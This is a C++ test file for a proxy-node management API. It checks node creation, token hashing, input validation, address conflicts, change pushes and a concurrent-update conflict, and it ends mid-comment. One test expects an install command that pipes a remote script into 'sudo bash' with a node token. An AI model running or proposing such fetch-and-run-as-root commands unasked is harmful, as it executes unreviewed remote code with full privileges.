// The /nodes and /user/nodes routes through a real socket, over the real
// route table and a migrated scratch database, with a recording stand-in
// for the pushes that follow a node change.

#include <gtest/gtest.h>
#include <soci/soci.h>

#include <algorithm>
#include <array>
#include <cstdio>
#include <map>
#include <memory>
#include <optional>
#include <set>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "internal/application/node/usecases/node_query_use_cases.hpp"
#include "internal/application/node/usecases/update_node_use_cases.hpp"
#include "internal/application/subscription/usecases/subscription_lifecycle_use_cases.hpp"
#include "internal/domain/node/repository.hpp"
#include "internal/interfaces/http/wire/node.hpp"
#include "internal/shared/errors/app_error.hpp"
#include "tests/support/envelope.hpp"
#include "tests/support/fake_github.hpp"
#include "tests/support/node_fakes.hpp"
#include "tests/support/subscription_api_fixture.hpp"

namespace tavok::testing {
namespace {

using nlohmann::json;

// Exercises the node routes for administrators and owners end to end, checking statuses, exact
// refusal texts, stored rows and the pushes recorded after a change. The helpers create nodes and
// subscriptions through the API and then read the repository directly where an answer does not
// show enough. A recording notifier is put in place before the router is built, so tests can tell
// which nodes had a config or an address change announced. Some tests build a use case by hand
// around fakes, to stage a race or to supply resource groups. A derived fixture adds a loopback
// GitHub and a scratch Redis for the reported status and the update flag.
class NodesAPITest : public SubscriptionAPITest {
 protected:
  // This address follows --api-url in an install command when the request names none; the expected
  // commands below spell it out.
  void Configure() override { cfg_.Server.BaseURL = "https://api.example.com"; }

  void SetUp() override {
    // Set before the base SetUp runs, because the router is put together there; set later, the
    // announcements would not reach `agents_`. One recorder takes both kinds, so a test can
    // compare them.
    overrides_.Nodes.ConfigChanges = agents_;
    overrides_.Nodes.AddressChanges = agents_;
    SubscriptionAPITest::SetUp();
  }

  // A body that passes creation as it stands, so a test can spoil or extend one field at a time.
  // Names are unique, and so is a given address with its port: a second node in the same test
  // needs its own name and another address, another port or an empty address.
  static json Shadowsocks(const std::string& name, const std::string& address = "1.2.3.4", int port = 8388) {
    return json{{"name", name},
                {"server_address", address},
                {"agent_port", port},
                {"protocol", "shadowsocks"},
                {"encryption_method", "aes-256-gcm"}};
  }

  // A node created by the administrator; its public id.
  std::string AdminNode(const json& body) {
    const auto r = As(admin_, "POST", "/nodes", body.dump());
    // EXPECT and not ASSERT, since the fatal form cannot be used in a function that returns a
    // value.
    EXPECT_EQ(r.status, 201) << r.body;
    // The creation answer is used for its numeric id, which the store turns into the public id
    // that the routes take in their paths.
    return Store().GetByID(shared::Context::Background(), Body(r)["data"]["NodeID"])->SID();
  }

  // The account needs a usable subscription that allows nodes first, see GiveSubscription; without
  // one the creation is refused. The port is fixed at 443, so two nodes of one test need different
  // addresses.
  std::string UserNode(const SignedIn& who, const std::string& name, const std::string& address = "5.6.7.8") {
    const json body{{"name", name},
                    {"server_address", address},
                    {"agent_port", 443},
                    {"protocol", "trojan"},
                    {"transport_protocol", "tcp"}};
    const auto r = As(who, "POST", "/user/nodes", body.dump());
    EXPECT_EQ(r.status, 201) << r.body;
    return Body(r)["data"]["NodeSID"];
  }

  // The router's own repository, so a test reads the same rows as the handlers.
  domain::node::NodeRepository& Store() { return *router_->nodes->NodeRepo; }
  domain::node::NodePtr Load(const std::string& sid) { return Store().GetBySID(shared::Context::Background(), sid); }

  // The user holds a usable subscription to a plan of the type, limited to
  // `limit` own nodes (none: no limit).
  void GiveSubscription(const SignedIn& who, const std::string& plan_type, std::optional<int> limit) {
    // The counter gives p1, p2 and so on, so one test can hand out several plans without their
    // slugs clashing.
    const std::string slug = "p" + std::to_string(++plans_);
    const auto r = CreatePlan(json{{"name", "Plan " + slug},
                                   {"slug", slug},
                                   {"plan_type", plan_type},
                                   {"is_public", true},
                                   {"pricings", AllCycles()}});
    ASSERT_EQ(r.status, 201) << r.body;
    const std::string plan = Body(r)["data"]["id"];
    // The creation body above carries no node limit, so it is written to the plan's row directly.
    // With no limit given, the row stays as the creation stored it.
    if (limit) Exec("UPDATE plans SET node_limit = " + std::to_string(*limit) + " WHERE sid = '" + plan + "'");
    const auto s = As(who, "POST", "/subscriptions", json{{"plan_id", plan}, {"billing_cycle", "monthly"}}.dump());
    ASSERT_EQ(s.status, 201) << s.body;
    const std::string sid = Body(s)["data"]["subscription"]["id"];
    // Creating a subscription and activating it are separate steps, and node creation asks for an
    // active one. The use case is called directly, as this fixture is not about how activation
    // comes about.
    router_->subscriptions->UseCases.Activate->Execute(shared::Context::Background(), SubscriptionID(sid));
  }

  // Made together with the fixture object, so it exists when SetUp hands it to the router.
  std::shared_ptr<RecordingNodeNotifier> agents_ = std::make_shared<RecordingNodeNotifier>();
  int plans_ = 0;
};

TEST_F(NodesAPITest, AdminCreationAnswersTheTokenOnceAndStoresItsHash) {
  const auto r = As(admin_, "POST", "/nodes", Shadowsocks("Tokyo 1").dump());
  ASSERT_EQ(r.status, 201) << r.body;
  const json b = Body(r);
  EXPECT_EQ(b["message"], "Node created successfully");
  const json& d = b["data"];
  const std::string token = d["APIToken"];
  ASSERT_EQ(token.size(), 48u);
  EXPECT_EQ(token.rfind("node_", 0), 0u);
  // The first 8 characters are "node_" and three more, then three dots. The regeneration route in
  // the next test answers its prefix without the dots.
  EXPECT_EQ(d["TokenPrefix"], token.substr(0, 8) + "...");
  EXPECT_TRUE(d["SubscriptionPort"].is_null());
  EXPECT_EQ(d["Status"], "inactive");
  EXPECT_EQ(d["ServerAddress"], "1.2.3.4");

  const auto node = Store().GetByID(shared::Context::Background(), d["NodeID"]);
  // The stored value is not the token itself, yet it verifies the token. GetByToken takes that
  // hash, so a caller holding a plain token has to hash it before the lookup.
  EXPECT_NE(node->TokenHash(), token);
  EXPECT_TRUE(node->VerifyAPIToken(token));
  EXPECT_EQ(Store().GetByToken(shared::Context::Background(), node->TokenHash())->ID(), node->ID());
}

TEST_F(NodesAPITest, RegeneratedTokenReplacesTheOldOne) {
  const std::string sid = AdminNode(Shadowsocks("Osaka"));
  // Read before the change, to show afterwards that the old token stops verifying.
  const std::string old_token = Load(sid)->GetAPIToken();

  // The expiry in the body lies in the past. It must have no effect: the new token verifies all
  // the same, and the answer carries no expires_at.
  const auto r = As(admin_, "POST", "/nodes/" + sid + "/tokens", R"({"expires_at":"2000-01-01T00:00:00Z"})");
  ASSERT_EQ(r.status, 200) << r.body;
  const json d = Body(r)["data"];
  const std::string token = d["token"];
  EXPECT_EQ(d["token_prefix"], token.substr(0, 8));
  EXPECT_FALSE(d.contains("expires_at"));
  const auto node = Load(sid);
  EXPECT_TRUE(node->VerifyAPIToken(token));
  EXPECT_FALSE(node->VerifyAPIToken(old_token));

  const auto script = As(admin_, "GET", "/nodes/" + sid + "/install-script");
  ASSERT_EQ(script.status, 200) << script.body;
  // With no query the command uses the configured address and the node's current token, here the
  // regenerated one. Each value stands in single quotes for the shell.
  EXPECT_EQ(Body(script)["data"]["install_command"],
            "curl -fsSL 'https://raw.githubusercontent.com/tavok-inc/videdu/main/scripts/install.sh' | sudo bash -s -- "
            "--api-url 'https://api.example.com' --node '" +
                sid + ":" + token + "'");
}

TEST_F(NodesAPITest, CreationRefusesBadInputWith400) {
  // Serves as the target of the valid route at the end, and has an address of its own so that no
  // later creation clashes with it.
  const std::string other = AdminNode(Shadowsocks("Target", "9.9.9.9"));
  struct Case {
    // Merged over a valid Shadowsocks body: keys named here replace the body's and the others
    // stay, so a Trojan or VLESS row still sends the encryption method.
    json patch;
    std::string type, message;
  };
  // In the JSON library's nested braces, a list made up solely of pairs that begin with a text
  // becomes an object, and other lists become arrays; this is how "rules" turns into an array with
  // one object. The address row shows trimming before the check, as the message has lost the
  // spaces. Port 0 is within the range the administrator's body allows and is refused later, by
  // the use case.
  const std::vector<Case> cases = {
      {{{"encryption_method", ""}}, "validation_error", "encryption method is required for Shadowsocks protocol"},
      {{{"encryption_method", "none"}},
       "validation_error",
       "encryption method 'none' is not compatible with Shadowsocks protocol"},
      {{{"server_address", " bad_host! "}}, "validation_error", "invalid server address: bad_host!"},
      {{{"subscription_port", 0}}, "validation_error", "subscription port cannot be zero"},
      {{{"route", {{"rules", {{{"outbound", "elsewhere"}}}}}}},
       "validation_error",
       "invalid route config: invalid rule at index 0: invalid outbound type: invalid outbound type: elsewhere "
       "(must be 'direct', 'block', 'proxy', or node SID like 'node_xxx')"},
      {{{"route", {{"final", "node_zzzzzzzzzzzz"}}}},
       "validation_error",
       "invalid node SIDs in route config (not found): [node_zzzzzzzzzzzz]"},
      {{{"protocol", "trojan"}, {"transport_protocol", "ws"}},
       "validation_error",
       "host is required for WebSocket transport"},
      {{{"protocol", "vless"}, {"vless_security", "reality"}},
       "validation_error",
       "reality public key is required for VLESS Reality security"},
      {{{"protocol", "hysteria2"}, {"hysteria2_obfs", "salamander"}},
       "validation_error",
       "obfs password is required for Hysteria2 Salamander obfuscation"},
  };
  for (const auto& c : cases) {
    json body = Shadowsocks("Refused");
    body.merge_patch(c.patch);
    const auto r = As(admin_, "POST", "/nodes", body.dump());
    EXPECT_EQ(r.status, 400) << c.patch;
    EXPECT_EQ(Body(r)["error"]["type"], c.type) << c.patch;
    EXPECT_EQ(Body(r)["error"]["message"], c.message) << c.patch;
  }
  // Refused by the request's own rules, before any use case runs.
  for (const json& patch : {json{{"protocol", "socks"}}, json{{"agent_port", 70000}}}) {
    json body = Shadowsocks("Refused");
    body.merge_patch(patch);
    const auto r = As(admin_, "POST", "/nodes", body.dump());
    EXPECT_EQ(r.status, 400) << patch;
    // The type tells which step refused: "error" for the body's own rules, "validation_error" for
    // those of a use case.
    EXPECT_EQ(Body(r)["error"]["type"], "error") << patch;
  }
  // A route to an existing node is fine.
  json routed = Shadowsocks("Routed", "8.8.8.8");
  // One rule sends a domain suffix to the other node by its public id; the rest goes out directly.
  routed["route"] = {{"rules", {{{"domain_suffix", {"example.com"}}, {"outbound", other}}}}, {"final", "direct"}};
  const auto ok = As(admin_, "POST", "/nodes", routed.dump());
  ASSERT_EQ(ok.status, 201) << ok.body;
  const auto view = As(admin_, "GET", "/nodes/" + Load(other)->SID());
  // This view is the target's, not that of the node just created. Being named in another node's
  // rule gives it no route, and the key is then left out.
  EXPECT_FALSE(Body(view)["data"].contains("route"));
}

// A port no 16-bit field holds answers the field's own range message on
// every node body, never a decoder's text about the request's internals;
// a value of another kind, or a fraction, is told the field's own range
// (0, or 1 on the owner's bodies, to 65535), not the 64 bits it is read in.
TEST_F(NodesAPITest, PortsOutOfRangeAnswerTheFieldsMessage) {
  // Without a usable subscription the owner's node below could not be created.
  GiveSubscription(user_, "node", std::nullopt);
  const std::string admin_node = AdminNode(Shadowsocks("Ports"));
  const std::string user_node = UserNode(user_, "Ports mine");
  const json user_body{{"name", "Mine 2"}, {"agent_port", 443}, {"protocol", "trojan"}};
  // One value goes to both roles, but the lower bound differs, so a row carries two messages: -1
  // is "at least 0" for the administrator and "at least 1" for the owner.
  struct Case {
    std::string key;
    json value;
    std::string admin_message, user_message;
  };
  const Case cases[] = {
      {"agent_port", 65536, "agent_port must be at most 65535", "agent_port must be at most 65535"},
      {"agent_port", -1, "agent_port must be at least 0", "agent_port must be at least 1"},
      {"subscription_port", 65536, "subscription_port must be at most 65535",
       "subscription_port must be at most 65535"},
      {"subscription_port", -1, "subscription_port must be at least 0", "subscription_port must be at least 1"},
      {"agent_port", "443", "agent_port: want a whole number from 0 to 65535, got a string",
       "agent_port: want a whole number from 1 to 65535, got a string"},
      {"agent_port", 443.5, "agent_port: want a whole number from 0 to 65535, got 443.5",
       "agent_port: want a whole number from 1 to 65535, got 443.5"},
      {"subscription_port", true, "subscription_port: want a whole number from 0 to 65535, got true",
       "subscription_port: want a whole number from 1 to 65535, got true"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.key + "=" + c.value.dump());
    json admin_create = Shadowsocks("Refused port");
    admin_create[c.key] = c.value;
    json user_create = user_body;
    user_create[c.key] = c.value;
    const json change{{c.key, c.value}};
    // Creation and change for both roles, four requests per row. All of them must be refused, so
    // no row leaves a node or a changed port behind for the next.
    const std::pair<HttpResponse, std::string> answers[] = {
        {As(admin_, "POST", "/nodes", admin_create.dump()), c.admin_message},
        {As(admin_, "PUT", "/nodes/" + admin_node, change.dump()), c.admin_message},
        {As(user_, "POST", "/user/nodes", user_create.dump()), c.user_message},
        {As(user_, "PUT", "/user/nodes/" + user_node, change.dump()), c.user_message},
    };
    for (const auto& [r, message] : answers) {
      EXPECT_EQ(r.status, 400) << r.body;
      // The whole body is compared, so a decoder's text added anywhere in it would fail.
      EXPECT_EQ(r.body, Refusal("error", message));
    }
  }
  // The edges of the range still pass the body.
  EXPECT_EQ(As(admin_, "PUT", "/nodes/" + admin_node, R"({"agent_port":65535})").status, 200);
  EXPECT_EQ(As(user_, "PUT", "/user/nodes/" + user_node, R"({"subscription_port":1})").status, 200);
}

TEST_F(NodesAPITest, TextsPastTheirColumnsAndNamesWithControlsAreRefusedNamingTheField) {
  GiveSubscription(user_, "node", std::nullopt);
  const std::string admin_node = AdminNode(Shadowsocks("Plain"));
  const std::string user_node = UserNode(user_, "Mine");
  // Takes the base by value, so a patched copy can be built inside the table.
  const auto with = [](json base, const json& patch) {
    base.merge_patch(patch);
    return base;
  };
  struct Case {
    const char* what;
    const SignedIn* who;
    std::string method, target;
    json body;
    std::string field;  // as the refusal names it: the binding's record field, or the
                        // JSON key where the update judges a changed text
  };
  // Name and region have 101 characters, one more than the hundred accepted at the end; addresses,
  // hosts and the SNI have 256. The controls come from several ranges: NUL, TAB and ESC, U+009B
  // (C2 9B in UTF-8) and the paragraph separator U+2029 (E2 80 A9). The text with NUL is built
  // with an explicit length of 3, because a plain literal would end at the NUL and send just "a".
  const std::vector<Case> cases = {
      {"name past its column", &admin_, "POST", "/nodes", Shadowsocks(std::string(101, 'n')), "'Name'"},
      {"name with NUL", &admin_, "POST", "/nodes", Shadowsocks(std::string("a\0b", 3)), "'Name'"},
      {"name with ESC", &admin_, "POST", "/nodes", Shadowsocks("a\x1B[2J"), "'Name'"},
      {"name with U+2029", &admin_, "POST", "/nodes", Shadowsocks("a\xE2\x80\xA9"), "'Name'"},
      {"address past its column", &admin_, "POST", "/nodes", Shadowsocks("n", std::string(256, 'a')),
       "'ServerAddress'"},
      {"region past its column", &admin_, "POST", "/nodes", with(Shadowsocks("n"), {{"region", std::string(101, 'r')}}),
       "'Region'"},
      {"host past its column", &admin_, "POST", "/nodes",
       with(Shadowsocks("n"), {{"protocol", "trojan"}, {"transport_protocol", "ws"}, {"host", std::string(256, 'h')}}),
       "'Host'"},
      {"update name with C1", &admin_, "PUT", "/nodes/" + admin_node, json{{"name", "a\xC2\x9B"}}, "name must"},
      {"update SNI past its column", &admin_, "PUT", "/nodes/" + admin_node, json{{"vless_sni", std::string(256, 's')}},
       "'VLESSSni'"},
      {"user creation name with TAB", &user_, "POST", "/user/nodes",
       json{{"name", "a\tb"}, {"agent_port", 443}, {"protocol", "trojan"}}, "'Name'"},
      {"user update name past its column", &user_, "PUT", "/user/nodes/" + user_node,
       json{{"name", std::string(101, 'n')}}, "'Name'"},
      {"user update address past its column", &user_, "PUT", "/user/nodes/" + user_node,
       json{{"server_address", std::string(256, 'a')}}, "'ServerAddress'"},
  };
  for (const auto& k : cases) {
    const auto r = As(*k.who, k.method, k.target, k.body.dump());
    EXPECT_EQ(r.status, 400) << k.what << ": " << r.body;
    const std::string message = Body(r)["error"]["message"];
    EXPECT_NE(message.find(k.field), std::string::npos) << k.what << ": " << message;
  }
  // The refused rename left the stored name alone.
  EXPECT_EQ(Load(admin_node)->Name(), "Plain");

  // The columns count characters: a hundred two-byte ones fit.
  std::string wide;
  // Gives 200 bytes for 100 characters, so a limit counted in bytes would refuse this name.
  for (int i = 0; i < 100; ++i) wide += "\xC3\xBC";
  EXPECT_EQ(As(admin_, "POST", "/nodes", Shadowsocks(wide, "2.3.4.5").dump()).status, 201);
}

// Both bodies restrict the protocol settings' choices before any use case
// runs. The creation takes an empty text as "not given"; for the change a
// given empty text is a value, and it is none of the choices.
TEST_F(NodesAPITest, BothBodiesRestrictTheProtocolChoices) {
  const std::string sid = AdminNode(Shadowsocks("Choices"));
  // The accepted creations share one address and so need different ports: the nine keys use 9001
  // to 9009, while "Choices" itself holds 8388.
  int port = 9000;
  for (const char* key :
       {"transport_protocol", "vless_transport_type", "vless_security", "vmess_security", "vmess_transport_type",
        "hysteria2_congestion_control", "hysteria2_obfs", "tuic_congestion_control", "tuic_udp_relay_mode"}) {
    // The body stays a Shadowsocks one although the keys belong to other protocols: a value
    // outside the choices is refused whatever the node's protocol is.
    json body = Shadowsocks(std::string("Bogus ") + key);
    body[key] = "bogus";
    auto r = As(admin_, "POST", "/nodes", body.dump());
    EXPECT_EQ(r.status, 400) << key;
    EXPECT_EQ(Body(r)["error"]["type"], "error") << key;

    body = Shadowsocks(std::string("Empty ") + key, "1.2.3.4", ++port);
    body[key] = "";
    r = As(admin_, "POST", "/nodes", body.dump());
    EXPECT_EQ(r.status, 201) << key << r.body;

    // The same empty text that the creation has just accepted must be refused by the change.
    for (const char* value : {"bogus", ""}) {
      r = As(admin_, "PUT", "/nodes/" + sid, json{{key, value}}.dump());
      EXPECT_EQ(r.status, 400) << key << "=" << value;
      EXPECT_EQ(Body(r)["error"]["type"], "error") << key << "=" << value;
    }
  }
  // A choice of the set passes the body and reaches the use case.
  const auto r = As(admin_, "PUT", "/nodes/" + sid, R"({"vless_transport_type":"ws"})");
  // The type validation_error shows that "ws" got past the body's rules. The refusal is about the
  // node, which is a Shadowsocks one.
  EXPECT_EQ(r.body, Refusal("validation_error", "cannot update VLESS config for non-VLESS protocol node"));
}

TEST_F(NodesAPITest, DuplicateAddressesAreFoundAfterTrimming) {
  AdminNode(Shadowsocks("First", "1.2.3.4", 8388));
  // Compared untrimmed, the padded address would slip past the check and give a second node at the
  // same endpoint. The conflict's detail shows the trimmed form.
  const auto dup = As(admin_, "POST", "/nodes", Shadowsocks("Second", "  1.2.3.4 ", 8388).dump());
  EXPECT_EQ(dup.status, 409);
  EXPECT_EQ(dup.body, Refusal("conflict", "node with this server address and port already exists", "1.2.3.4:8388"));
  // The address is new here, so the name alone causes the conflict.
  const auto name = As(admin_, "POST", "/nodes", Shadowsocks("First", "2.2.2.2").dump());
  EXPECT_EQ(name.body, Refusal("conflict", "node with this name already exists", "First"));

  // Nodes that take their address from their agent may share a port, at
  // creation and at update alike.
  const std::string a = AdminNode(Shadowsocks("No address A", "", 9000));
  const std::string b = AdminNode(Shadowsocks("No address B", "", 9001));
  const auto moved = As(admin_, "PUT", "/nodes/" + b, R"({"agent_port":9000})");
  EXPECT_EQ(moved.status, 200) << moved.body;
  // An update onto a taken address is refused like a creation.
  const auto taken = As(admin_, "PUT", "/nodes/" + a, R"({"server_address":" 1.2.3.4","agent_port":8388})");
  EXPECT_EQ(taken.status, 409) << taken.body;
  EXPECT_EQ(Body(taken)["error"]["message"], "node with this address and port already exists");
  // A route is judged on update as on creation; "nowhere" is no outbound.
  const auto bad = As(admin_, "PUT", "/nodes/" + a, R"({"route":{"final":"nowhere"}})");
  EXPECT_EQ(bad.status, 400) << bad.body;
}

TEST_F(NodesAPITest, UpdateAnnouncesConfigAndAddressChanges) {
  const std::string sid = AdminNode(Shadowsocks("Berlin"));
  const std::uint64_t id = Load(sid)->ID();

  // Three fields change in one request but lead to one config push.
  auto r = As(admin_, "PUT", "/nodes/" + sid, R"({"name":"Berlin 2","tags":["eu"],"server_address":" 1.2.3.4 "})");
  ASSERT_EQ(r.status, 200) << r.body;
  EXPECT_EQ(Body(r)["message"], "Node updated successfully");
  EXPECT_EQ(Body(r)["data"]["Name"], "Berlin 2");
  EXPECT_EQ(agents_->ConfigPushes(), std::vector<std::uint64_t>{id});
  EXPECT_TRUE(agents_->AddressChanges().empty());  // the same address once trimmed

  // The port is part of where clients reach the node, so changing it alone counts as an address
  // change.
  r = As(admin_, "PUT", "/nodes/" + sid, R"({"agent_port":8443})");
  ASSERT_EQ(r.status, 200) << r.body;
  EXPECT_EQ(agents_->AddressChanges(), std::vector<std::uint64_t>{id});

  // A new node starts inactive, and maintenance cannot be entered from there. The refusal must not
  // be announced, which the counts below confirm.
  r = As(admin_, "PATCH", "/nodes/" + sid + "/status", R"({"status":"maintenance"})");
  EXPECT_EQ(r.body, Refusal("validation_error",
                            "failed to enter maintenance: cannot enter maintenance mode from status inactive"));
  r = As(admin_, "PATCH", "/nodes/" + sid + "/status", R"({"status":"active"})");
  ASSERT_EQ(r.status, 200) << r.body;
  EXPECT_EQ(Body(r)["message"], "Node status updated successfully");
  EXPECT_EQ(Body(r)["data"]["Status"], "active");
  // One config push per accepted request: the first update, the port change and the activation
  // make three. Just the port change touched the address.
  EXPECT_EQ(agents_->ConfigPushes().size(), 3u);
  EXPECT_EQ(agents_->AddressChanges().size(), 1u);

  r = As(admin_, "PUT", "/nodes/" + sid, "{}");
  EXPECT_EQ(r.body, Refusal("validation_error", "at least one field must be provided for update"));
  // This key belongs to the Trojan settings, and the node is a Shadowsocks one.
  r = As(admin_, "PUT", "/nodes/" + sid, R"({"sni":"x.example"})");
  EXPECT_EQ(r.body, Refusal("validation_error", "cannot update Trojan config for non-Trojan protocol node"));
}

// A second writer stores the node between this update's read and its write.
class RacingNodes : public domain::node::NodeRepository {
 public:
  explicit RacingNodes(std::shared_ptr<domain::node::NodeRepository> inner) : inner_(std::move(inner)) {}
  // Both copies are read before the write, so `mine` keeps the state from before it and the
  // caller's later Update of it is stale. Returning `theirs`, or reading `mine` after the write,
  // would give no conflict. The sort order is a field the test's rename does not touch: the
  // refusal comes from the row having moved on, not from two writers wanting the same field.
  domain::node::NodePtr GetBySID(const shared::Context& ctx, std::string_view sid) override {
    auto mine = inner_->GetBySID(ctx, sid);
    auto theirs = inner_->GetBySID(ctx, sid);
    theirs->UpdateSortOrder(99);
    inner_->Update(ctx, *theirs);
    return mine;
  }
  // Everything else goes straight to the store.
  void Create(const shared::Context& c, domain::node::Node& n) override { inner_->Create(c, n); }
  // Handed on unchanged, because the conflict has to be found by the real store and not made up
  // here.
  void Update(const shared::Context& c, const domain::node::Node& n) override { inner_->Update(c, n); }
  void Delete(const shared::Context& c, std::uint64_t id) override { inner_->Delete(c, id); }
  domain::node::NodePtr GetByID(const shared::Context& c, std::uint64_t id) override { return inner_->GetByID(c, id); }
  domain::node::NodePtr GetByToken(const shared::Context& c, std::string_view h) override {
    return inner_->GetByToken(c, h);
  }
  std::vector<domain::node::NodePtr> GetByIDs(const shared::Context& c, const std::vector<std::uint64_t>& i) override {
    return inner_->GetByIDs(c, i);
  }
  std::vector<domain::node::NodePtr> GetBySIDs(const shared::Context& c, const std::vector<std::string>& s) override {
    return inner_->GetBySIDs(c, s);
  }
  domain::node::NodePage List(const shared::Context& c, const domain::node::NodeFilter& f) override {
    return inner_->List(c, f);
  }
  domain::node::NodePage ListByUserID(const shared::Context& c, std::uint64_t u,
                                      const domain::node::NodeFilter& f) override {
    return inner_->ListByUserID(c, u, f);
  }
  std::int64_t CountByUserID(const shared::Context& c, std::uint64_t u) override { return inner_->CountByUserID(c, u); }
  bool ExistsByName(const shared::Context& c, std::string_view n) override { return inner_->ExistsByName(c, n); }
  bool ExistsByNameExcluding(const shared::Context& c, std::string_view n, std::uint64_t e) override {
    return inner_->ExistsByNameExcluding(c, n, e);
  }
  bool ExistsByNameForUser(const shared::Context& c, std::string_view n, std::uint64_t u) override {
    return inner_->ExistsByNameForUser(c, n, u);
  }
  bool ExistsByNameForUserExcluding(const shared::Context& c, std::string_view n, std::uint64_t u,
                                    std::uint64_t e) override {
    return inner_->ExistsByNameForUserExcluding(c, n, u, e);
  }
  bool ExistsByAddress(const shared::Context& c, std::string_view a, int p) override {
    return inner_->ExistsByAddress(c, a, p);
  }
  bool ExistsByAddressExcluding(const shared::Context& c, std::string_view a, int p, std::uint64_t e) override {
    return inner_->ExistsByAddressExcluding(c, a, p, e);
  }
  bool ExistsByAddressForUser(const shared::Context& c, std::string_view a, int p, std::uint64_t u) override {
    return inner_->ExistsByAddressForUser(c, a, p, u);
  }
  bool ExistsByAddressForUserExcluding(const shared::Context& c, std::string_view a, int p, std::uint64_t u,
                                       std::uint64_t e) override {
    return inner_->ExistsByAddressForUserExcluding(c, a, p, u, e);
  }
  std::vector<std::string> ValidateNodeSIDsExist(const shared::Context& c, const std::vector<std::string>& s) override {
    return inner_->ValidateNodeSIDsExist(c, s);
  }
  std::vector<std::string> ValidateNodeSIDsForUser(const shared::Context& c, const std::vector<std::string>& s,
                                                   std::uint64_t u) override {
    return inner_->ValidateNodeSIDsForUser(c, s, u);
  }
  void UpdateLastSeenAt(const shared::Context& c, std::uint64_t id, std::string_view a, std::string_view b,
                        std::string_view v, std::string_view p, std::string_view r) override {
    inner_->UpdateLastSeenAt(c, id, a, b, v, p, r);
  }
  domain::node::NodePublicIPs GetPublicIPs(const shared::Context& c, std::uint64_t id) override {
    return inner_->GetPublicIPs(c, id);
  }
  void UpdatePublicIP(const shared::Context& c, std::uint64_t id, std::string_view a, std::string_view b) override {
    inner_->UpdatePublicIP(c, id, a, b);
  }
  std::vector<domain::node::NodeMetadata> GetAllMetadata(const shared::Context& c) override {
    return inner_->GetAllMetadata(c);
  }
  std::vector<domain::node::NodeMetadata> GetMetadataBySIDs(const shared::Context& c,
                                                            const std::vector<std::string>& s) override {
    return inner_->GetMetadataBySIDs(c, s);
  }
  std::optional<shared::Instant> GetLastSeenAt(const shared::Context& c, std::uint64_t id) override {
    return inner_->GetLastSeenAt(c, id);
  }
  void IncrementTraffic(const shared::Context& c, std::uint64_t id, std::uint64_t n) override {
    inner_->IncrementTraffic(c, id, n);
  }

 private:
  // The router's repository in the test, so the racing write lands in the very row the update is
  // about.
  std::shared_ptr<domain::node::NodeRepository> inner_;
};

// Resource groups as node management sees them, before their own store is
// wired in.
class FakeGroups final : public application::node::NodeGroupDirectory {
 public:
  // Keyed by public id, as GetBySID asks for it; the numeric id sits inside the value, so GetByIDs
  // has to go through all entries.
  std::map<std::string, application::node::NodeGroupRef> groups;
  // An unknown id gives an empty result and does not throw; the use case turns that into "resource
  // group not found".
  std::optional<application::node::NodeGroupRef> GetBySID(const shared::Context&, const std::string& sid) override {
    auto it = groups.find(sid);
    if (it == groups.end()) return std::nullopt;
    return it->second;
  }
  // The result follows the map's key order and not the order of `ids`. Unknown ids are left out
  // without an error, and a repeated id still gives its group once.
  std::vector<application::node::NodeGroupRef> GetByIDs(const shared::Context&,
                                                        const std::vector<std::uint64_t>& ids) override {
    std::vector<application::node::NodeGroupRef> out;
    for (const auto& [_, g] : groups) {
      if (std::find(ids.begin(), ids.end(), g.ID) != ids.end()) out.push_back(g);
    }
    return out;
  }
};

// No agent has reported a status, and no release is known.
class NoLiveStatus final : public application::node::MultipleNodeSystemStatusQuerier {
 public:
  // Nodes without a status are absent from the map, not present with an empty entry.
  std::map<std::uint64_t, application::node::NodeSystemStatus> GetMultipleNodeSystemStatus(
      const shared::Context&, const std::vector<std::uint64_t>&) override {
    return {};
  }
};
class NoRelease final : public application::node::LatestVersionQuerier {
 public:
  std::string GetVersion(const shared::Context&) override { return ""; }
};

TEST_F(NodesAPITest, UpdateOfAStaleNodeIsAConflictAndAnnouncesNothing) {
  const std::string sid = AdminNode(Shadowsocks("Paris"));
  // Built by hand because the race needs its own repository. The announcer is the router's, so a
  // push made in spite of the conflict would show up in `agents_`.
  application::node::UpdateNodeUseCase update(
      std::make_shared<RacingNodes>(router_->nodes->NodeRepo), std::make_shared<FakeGroups>(),
      router_->subscriptions->SubscriptionPlanRepo, router_->nodes->ChangeAnnouncer, log_, UnlimitedRecords(log_));
  application::node::UpdateNodeCommand cmd;
  cmd.SID = sid;
  cmd.Name = "Paris 2";
  // Turns a thrown failure into a value, so its code and message can be checked like an answer's.
  const auto failure = shared::errors::Capture([&] { update.Execute(shared::Context::Background(), cmd); });
  ASSERT_TRUE(failure);
  const auto app = shared::errors::GetAppError(failure);
  ASSERT_TRUE(app);
  EXPECT_EQ(app->Code(), 409);
  EXPECT_EQ(app->Message(), "node was modified by another request, please retry");
  // The racing write changed the sort order alone, so the old name proves that the stale write was
  // rejected.
  EXPECT_EQ(Load(sid)->Name(), "Paris");
  // Creating the node pushed nothing either, so a single entry here would have to come from the
  // failed update.
  EXPECT_TRUE(agents_->ConfigPushes().empty());
}

TEST_F(NodesAPITest, GroupsMustReachNodesAndNeverTakeUserNodes) {
  // Creates a plan of the given type through the API and then reads its numeric id from the table:
  // the answer holds the public id, while a group refers to its plan by number.
  const auto plan_id = [&](const std::string& type) {
    const std::string slug = "g" + type;
    const auto r = CreatePlan(json{
        {"name", "Plan " + slug}, {"slug", slug}, {"plan_type", type}, {"is_public", true}, {"pricings", AllCycles()}});
    EXPECT_EQ(r.status, 201) << r.body;
    shared::db::Conn conn = store_->DB()->Acquire(shared::Context::Background());
    unsigned long long id = 0;
    const std::string sid = Body(r)["data"]["id"];
    *conn << "SELECT id FROM plans WHERE sid = :sid", soci::use(sid, "sid"), soci::into(id);
    return static_cast<std::uint64_t>(id);
  };
  auto groups = std::make_shared<FakeGroups>();
  // Numeric id, public id and plan. The type of the plan behind a group decides whether nodes may
  // join it.
  groups->groups["rg_nodes"] = {11, "rg_nodes", plan_id("node")};
  groups->groups["rg_forward"] = {12, "rg_forward", plan_id("forward")};
  application::node::UpdateNodeUseCase update(router_->nodes->NodeRepo, groups,
                                              router_->subscriptions->SubscriptionPlanRepo,
                                              router_->nodes->ChangeAnnouncer, log_, UnlimitedRecords(log_));
  const std::string admin_node = AdminNode(Shadowsocks("Grouped"));
  GiveSubscription(user_, "node", std::nullopt);
  const std::string user_node = UserNode(user_, "Private");

  // Changes nothing but the group and folds the result into one text: "ok", status and message, or
  // "plain" for a failure that is no application error. A failure of the wrong kind therefore
